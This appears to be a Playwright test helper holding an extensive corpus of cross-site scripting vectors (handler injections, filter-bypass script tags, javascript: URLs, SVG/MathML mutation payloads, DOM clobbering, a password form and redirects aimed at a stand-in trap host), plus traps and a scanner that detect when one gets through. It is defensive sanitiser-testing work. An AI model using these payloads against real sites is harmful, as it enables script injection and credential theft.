/**
 * A corpus of hostile markup, and the traps that tell when one of its vectors got
 * through: a vector that runs calls `__pwned()` (or opens a dialog), one that loads
 * something asks for an address on `trap.example`, and what is left in the page is
 * scanned for handlers, script addresses and elements that no service text may add.
 * The tests feed the corpus, through page.route or the real services, into every place
 * where service or user text becomes markup or text.
 */
import type { Page } from '@playwright/test';

/**
 * Spliced unquoted into attributes such as onerror=__pwned(), so it must stay free of spaces,
 * quotes and ">", any of which would end the value early. The function name is also spelled out by
 * hand in the entity and eval vectors and in setTraps, so a rename has to reach those too.
 */
const RUN = '__pwned()';
/**
 * The host name is repeated as a literal in onTrapHost. Change one without the other and requests
 * from these vectors would neither be recorded nor aborted.
 */
const TRAP = 'https://trap.example';

/** A handler on each element kind that fires without a click. */
const HANDLERS: [string, string][] = [
  ['img', `<img src=x onerror=${RUN}>`],
  ['IMG upper case', `<IMG SRC=x ONERROR=${RUN}>`],
  ['img slashes', `<img/src/onerror=${RUN}>`],
  ['img no space', `<img src="x"onerror="${RUN}">`],
  ['img entities', '<img src=x onerror="&#95;&#95;pwned&#40;&#41;">'],
  ['img hex entities', '<img src=x onerror="&#x5f;&#x5f;pwned()">'],
  ['img eval of src', '<img src="x:__pwned()" onerror="eval(src.slice(2))">'],
  ['img tab in name', `<img src=x on\terror=${RUN}>`],
  ['svg onload', `<svg onload=${RUN}>`],
  ['svg/onload', `<svg/onload=${RUN}>`],
  ['body onload', `<body onload=${RUN}>`],
  ['iframe onload', `<iframe onload=${RUN}></iframe>`],
  ['input autofocus', `<input autofocus onfocus=${RUN}>`],
  ['select autofocus', `<select autofocus onfocus=${RUN}></select>`],
  ['textarea autofocus', `<textarea autofocus onfocus=${RUN}></textarea>`],
  ['details ontoggle', `<details open ontoggle=${RUN}>`],
  ['video onerror', `<video src=x onerror=${RUN}></video>`],
  ['audio onerror', `<audio src=x onerror=${RUN}></audio>`],
  ['video source onerror', `<video><source onerror=${RUN}></video>`],
  ['marquee onstart', `<marquee onstart=${RUN}>m</marquee>`],
  ['object onerror', `<object data=x onerror=${RUN}></object>`],
  ['div onmouseover', `<div onmouseover=${RUN} style="position:fixed;inset:0">cover</div>`],
  ['a onclick', `<a onclick=${RUN}>tap</a>`],
  ['p onpointerenter', `<p onpointerenter=${RUN}>p</p>`],
  ['style onload', `<style onload=${RUN}></style>`],
  ['link onload', `<link rel=stylesheet href=data:,x onload=${RUN}>`],
  ['frameset onload', `<frameset onload=${RUN}>`],
  ['body onpageshow', `<body onpageshow=${RUN}>`],
  ['form onformdata', `<form onformdata=${RUN}><button>b</button></form>`],
  ['animation end', `<div style="animation:x 1s" onanimationstart=${RUN}>a</div>`],
];

/**
 * These rows go off through different traps: most raise the run counter, alert(1) opens a dialog,
 * and the row with a TRAP source shows up as a request. The split and doubled tags are meant to
 * survive a filter that removes "<script>" once as text, because the removal itself joins the
 * remaining pieces into a tag.
 */
const SCRIPTS = [
  `<script>${RUN}</script>`,
  `<SCRIPT>${RUN}</SCRIPT>`,
  `<script src="${TRAP}/s.js"></script>`,
  `<script/src="data:,${RUN}"></script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<script>alert(1)</script>`,
  `<script type="module">${RUN}</script>`,
  `<IMG """><SCRIPT>${RUN}</SCRIPT>">`,
  `<<script>${RUN}//<</script>`,
  `<script\n>${RUN}</script\n>`,
];

/**
 * Many of these stay silent until someone clicks, so the counter alone would miss them and
 * scanPage has to read the attributes. The two YouTube rows test opposite sides of its frame rule:
 * the first has an allowed src but is still reported for its onload, while the second only starts
 * like the allowed host and is reported as an iframe.
 */
const ADDRESSES = [
  `<a href="javascript:${RUN}">link</a>`,
  `<a href="JaVaScRiPt:${RUN}">link</a>`,
  `<a href="java&#x09;script:${RUN}">link</a>`,
  `<a href="&#106;avascript:${RUN}">link</a>`,
  `<a href="&#x6A;&#x61;&#x76;&#x61;script:${RUN}">link</a>`,
  `<a href=" javascript:${RUN}">link</a>`,
  `<a href="\u0001javascript:${RUN}">link</a>`,
  `<a href="javascript&colon;${RUN}">link</a>`,
  `<a href="vbscript:msgbox(1)">link</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">link</a>`,
  `<iframe src="javascript:parent.${RUN}"></iframe>`,
  `<iframe src="data:text/html,<script>parent.${RUN}</script>"></iframe>`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<iframe src="${TRAP}/frame"></iframe>`,
  `<iframe src="https://www.youtube.com/embed/x" onload=${RUN}></iframe>`,
  `<iframe src="https://www.youtube.com.trap.example/embed/x"></iframe>`,
  `<object data="${TRAP}/object"></object>`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="${TRAP}/embed">`,
  `<embed src="javascript:${RUN}">`,
  `<form action="javascript:${RUN}"><button>send</button></form>`,
  `<button formaction="javascript:${RUN}">send</button>`,
  `<img src="javascript:${RUN}">`,
  `<input type=image src="${TRAP}/input.png">`,
  `<area href="javascript:${RUN}">`,
  `<a href="${TRAP}/leave" target="_top">out</a>`,
];

/**
 * Inside svg and math the HTML parser follows different rules. A style element there is parsed for
 * child tags, while in plain HTML its content is raw text. Markup that looks like inert text to
 * one parse can therefore turn into a live img in the next, which is why several rows leave their
 * tags unclosed or misnested on purpose.
 */
const SVG_MATH = [
  `<svg><script>${RUN}</script></svg>`,
  `<svg><script href="data:,${RUN}"></script></svg>`,
  `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  `<svg><set attributeName=onmouseover to=${RUN}></set></svg>`,
  `<svg><a xlink:href="javascript:${RUN}"><text x=20 y=20>x</text></a></svg>`,
  `<svg><a><animate attributeName=href values="javascript:${RUN}"/><text x=20 y=20>x</text></a></svg>`,
  `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>`,
  `<svg><style><img src=x onerror=${RUN}></style></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<math href="javascript:${RUN}">m</math>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">m</maction></math>`,
  `<math><mi xlink:href="javascript:${RUN}">m</mi></math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<svg><iframe><a title="</iframe><img src onerror=${RUN}>">`,
];

/**
 * Each row depends on where the parser thinks an attribute, comment or raw-text element ends. In
 * the first, a parser without scripting sees one long title attribute, but one with scripting
 * treats noscript as raw text, closes it at the inner </noscript> and creates the img. Tidying the
 * unbalanced tags would destroy the case.
 */
const NESTING = [
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<a title="a</a><img src=x onerror=${RUN}>">t</a>`,
  `<!--<img src="--><img src=x onerror=${RUN}//">`,
  `<textarea></textarea><img src=x onerror=${RUN}>`,
  `<xmp><img src=x onerror=${RUN}></xmp>`,
  `<template><img src=x onerror=${RUN}></template>`,
  `<title><img src=x onerror=${RUN}></title>`,
  `<table><td><img src=x onerror=${RUN}></table>`,
  `<div><p><b><img src=x onerror=${RUN}</div>`,
  `</p><img src=x onerror=${RUN}><p>`,
  `<p>unclosed <b>bold <i>both <img src=x onerror=${RUN}`,
  `<select><option><img src=x onerror=${RUN}></option></select>`,
  `<style></style><img src=x onerror=${RUN}>`,
  `<plaintext><img src=x onerror=${RUN}>`,
  `<![CDATA[<img src=x onerror=${RUN}>]]>`,
  `<?xml version="1.0"?><img src=x onerror=${RUN}>`,
];

/**
 * Most of these need no script to do harm: they load from the trap host, restyle the page, or
 * change where its links and forms lead. They surface as a recorded request or as an extra element
 * in scanPage, not as a run. A base href, for instance, makes relative addresses resolve against
 * the trap host.
 */
const STYLES_FORMS_BASE = [
  `<style>@import url(${TRAP}/import.css);</style>`,
  `<style>body{background:url(${TRAP}/style.png)}</style>`,
  `<div style="background:url(${TRAP}/inline.png)">bg</div>`,
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff">covered</div>`,
  `<p style="behavior:url(${TRAP}/x.htc)">p</p>`,
  `<link rel=stylesheet href="${TRAP}/link.css">`,
  `<link rel=prefetch href="${TRAP}/prefetch">`,
  `<link rel=import href="${TRAP}/import.html">`,
  `<form action="${TRAP}/form" method=post><input name=password value=x><button>Sign in</button></form>`,
  `<form id="chatBox"><input name="q"></form>`,
  `<base href="${TRAP}/">`,
  `<base target="_blank">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<meta http-equiv="refresh" content="0;url=${TRAP}/refresh">`,
  `<meta http-equiv="Content-Security-Policy" content="script-src *">`,
  `<meta http-equiv="set-cookie" content="session=stolen">`,
  `<meta name="referrer" content="unsafe-url">`,
];

/**
 * Browsers expose some named elements as properties of document or window, so an img named
 * getElementById can hide the real document.getElementById. Nothing runs at insertion; the damage
 * appears when page code reads the shadowed name. The paired anchors with id x form a collection,
 * through which x.href can reach the second anchor instead of a string.
 */
const CLOBBERING = [
  '<img name="getElementById" src=x>',
  '<img name="cookie" src=x>',
  '<form name="querySelector"></form>',
  `<a id="__TAMBER_SETTINGS__" href="${TRAP}/settings">s</a>`,
  `<a id="config" name="contentBase" href="${TRAP}/">c</a>`,
  '<div id="typingLoad">clobbered</div>',
  '<input name="attributes">',
  `<a id="x"></a><a id="x" name="href" href="${TRAP}/x">x</a>`,
  '<img id="defaultView" name="location" src=x>',
  '<iframe name="top"></iframe>',
];

const TEXT_TRICKS = [
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
  `&lt;img src=x onerror=${RUN}&gt;`,
  `&amp;lt;img src=x onerror=${RUN}&amp;gt;`,
  `&#60;img src=x onerror=${RUN}&#62;`,
  `%3Cscript%3E${RUN}%3C/script%3E`,
  `\\u003cimg src=x onerror=${RUN}\\u003e`,
  `"><img src=x onerror=${RUN}>`,
  `'><img src=x onerror=${RUN}>`,
  `</script><img src=x onerror=${RUN}>`,
  `</textarea><img src=x onerror=${RUN}>`,
  `javascript:${RUN}`,
  `{{constructor.constructor('${RUN}')()}}`,
  `\${${RUN}}`,
  `<img src=x onerror=${RUN}>`.replace('<', '\uFF1C'),
];

/**
 * Flattened to bare strings; the labels in HANDLERS are dropped here, so a test that wants to name
 * a failing vector has only its text or index.
 */
export const VECTORS: string[] = [
  ...HANDLERS.map(([, vector]) => vector),
  ...SCRIPTS,
  ...ADDRESSES,
  ...SVG_MATH,
  ...NESTING,
  ...STYLES_FORMS_BASE,
  ...CLOBBERING,
  ...TEXT_TRICKS,
];

/**
 * Type information only. Both members are optional because a window has them only once the init
 * script from setTraps has run in it.
 */
declare global {
  interface Window {
    __pwned?: () => void;
    __pwnedCount?: number;
  }
}

export interface Traps {
  /** What went off: a vector that ran, a dialog, a request to the trap host. */
  fired(): Promise<string[]>;
}

/** Sets the traps before the first navigation. */
export async function setTraps(page: Page): Promise<Traps> {
  // Lives in the test process, so dialogs and requests stay recorded across navigations, unlike
  // the counter kept in the page.
  const caught: string[] = [];
  // The init script runs in the browser, in each new document and frame before that document's own
  // scripts, and cannot see variables of this module. Since it sets the counter to 0 again on
  // navigation, fired() must be called before leaving the page under test.
  await page.addInitScript(() => {
    window.__pwnedCount = 0;
    window.__pwned = () => {
      window.__pwnedCount = (window.__pwnedCount ?? 0) + 1;
    };
  });
  page.on('dialog', (dialog) => {
    caught.push(`dialog: ${dialog.message()}`);
    // With a dialog listener attached, Playwright leaves the dialog to it, and the page stays
    // blocked until it is answered. The rejection is swallowed because the page may already be
    // gone.
    void dialog.dismiss().catch(() => {});
  });
  const onTrapHost = (address: string | URL) => {
    try {
      return new URL(address).hostname.endsWith('trap.example');
    } catch {
      return false;
    }
  };
  // Listening on the context, not the page, also covers popups and new tabs a vector may open. The
  // request event fires even though the route below aborts the request, so blocking does not hide
  // the attempt.
  page.context().on('request', (request) => {
    if (onTrapHost(request.url())) caught.push(`request: ${request.url()}`);
  });
  // Nothing reaches the trap host, and nothing waits on it.
  await page.context().route(onTrapHost, (route) => route.abort('blockedbyclient'));
  return {
    async fired() {
      // Each frame has its own counter, so they are read separately and summed: counts of 2 and 1
      // give "ran 3 time(s)". A frame that is detached or navigating makes evaluate reject and
      // adds 0. An empty result means that no trap went off.
      const frames = await Promise.all(
        page.frames().map((frame) => frame.evaluate(() => window.__pwnedCount ?? 0).catch(() => 0)),
      );
      const runs = frames.reduce((sum, count) => sum + count, 0);
      return [...caught, ...(runs ? [`ran ${runs} time(s)`] : [])];
    },
  };
}

/**
 * What the page holds that service text may never add, as "kind" entries: handlers,
 * script addresses, and the elements counted by kind (compared with the same page fed
 * harmless replies, since the page has forms and styles of its own).
 */
export function scanPage(page: Page): Promise<string[]> {
  // The callback is serialised into the browser, so the patterns and lists it needs are declared
  // inside it, and only plain strings come back.
  return page.evaluate(() => {
    const found: string[] = [];
    const dangerousAddress = /^(javascript|vbscript|data:text\/html)/i;
    const addressAttributes = [
      'href',
      'src',
      'action',
      'formaction',
      'xlink:href',
      'data',
      'srcdoc',
      'poster',
    ];
    const allowedFrame = /^https:\/\/www\.youtube(-nocookie)?\.com\/embed\//;
    // querySelectorAll stops at shadow boundaries, so open shadow roots are visited recursively.
    const visit = (root: Document | ShadowRoot) => {
      for (const element of root.querySelectorAll('*')) {
        if (element.shadowRoot) visit(element.shadowRoot);
        for (const attribute of element.attributes) {
          if (/^on/i.test(attribute.name)) found.push(`handler ${attribute.name} on <${element.localName}>`);
          // Browsers ignore leading control characters, and tabs or newlines inside a scheme, when
          // they parse an address. Removing them first lets "java", a tab and "script:" match as
          // javascript:, while the entry still quotes the original value.
          const cleaned = attribute.value.replace(/[\s\p{Cc}]/gu, '');
          if (addressAttributes.includes(attribute.name) && dangerousAddress.test(cleaned))
            found.push(`address ${attribute.name}="${attribute.value.slice(0, 40)}"`);
        }
        const name = element.localName;
        // A missing src is tested as an empty string and fails the pattern, so srcdoc and bare
        // frames are reported too. The pattern needs "/embed/" straight after ".com".
        if (name === 'iframe' && !allowedFrame.test(element.getAttribute('src') ?? ''))
          found.push('element iframe');
        if (
          ['object', 'embed', 'frameset', 'base', 'meta', 'link', 'style', 'form', 'script'].includes(name)
        ) {
          // The page's own head is not service text.
          if (!(root === document && element.closest('head'))) found.push(`element ${name}`);
        }
      }
    };
    visit(document);
    return found;
  });
}

/** Entries of `hostile` beyond what `harmless` holds. */
export function beyond(hostile: string[], harmless: string[]): string[] {
  // Copied because matches are removed one by one, so duplicates count. With two "element form"
  // entries in hostile and one in harmless, the first is cancelled and the second returned. The
  // caller's array stays intact.
  const left = [...harmless];
  return hostile.filter((entry) => {
    const at = left.indexOf(entry);
    if (at === -1) return true;
    left.splice(at, 1);
    return false;
  });
}
